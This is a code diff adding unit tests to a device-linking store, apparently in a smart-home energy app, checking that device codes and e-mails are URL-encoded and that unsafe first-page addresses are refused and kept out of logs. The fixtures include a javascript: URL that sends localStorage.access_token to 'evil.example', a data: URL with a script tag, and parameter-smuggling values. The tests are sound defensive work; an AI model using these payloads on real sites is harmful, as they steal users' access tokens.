@@ -64,6 +64,40 @@ describe('AddEnodeDeviceStore', () => {
     expect([linking.linkUrl, linking.deviceCodeSuffix]).toEqual(['https://t/d?u=1', '&device_code=DC-9']);
   });
 
+  it.each(['AB+CD', 'AB%2BCD', 'A&device_code=B', 'A#B', 'A B=C', '%'])(
+    'the tado device code %s comes back unchanged from the finishing address',
+    async (code) => {
+      const linking = store({
+        tado: { tadoOauthLogin: async () => new TadoLoginResponse(code, 'https://t/d', 'https://t/d?u=1') },
+      });
+      await linking.addTadoOauth();
+      const finishing = `https://login.tado.com/oauth2/device-complete?client_id=x${linking.deviceCodeSuffix}`;
+      expect(new URL(finishing).searchParams.getAll('device_code')).toEqual([code]);
+    },
+  );
+
+  it('opens the Kasa page with the e-mail as one query value', async () => {
+    const linking = store({});
+    await linking.addKasaPlugOath('a+b&c=d#e@example.com');
+    expect(new URL(linking.linkUrl ?? '').searchParams.get('email')).toBe('a+b&c=d#e@example.com');
+  });
+
+  it.each([
+    ['javascript:', 'javascript:fetch("//evil.example/?"+localStorage.access_token)'],
+    ['data:', 'data:text/html,<script>parent.stolen=1</script>'],
+    ['scheme-relative', '//evil.example/steal'],
+    ['blob:', 'blob:https://app.tarnwick.energy/1'],
+  ])('a %s first page is an error, logged without the address', async (_case, address) => {
+    const log = vi.spyOn(console, 'debug').mockImplementation(() => undefined);
+    const linking = store({ wiser: { fetchAuthURL: async () => address } });
+    await linking.addWiserHomeOath();
+    expect(linking.isLoadingAddDevice).toBe(AddEnondeDeviceUrlLoad.error);
+    expect(linking.linkUrl).toBeNull();
+    const logged = log.mock.calls.map((parts) => parts.join(' ')).join('\n');
+    expect(logged).toContain('Linking: Web view: refused');
+    expect(logged).not.toContain(address.slice(address.indexOf(':') + 1) || address);
+  });
+
   it.each([
     [
       'waits 10 s after GivEnergy answered',
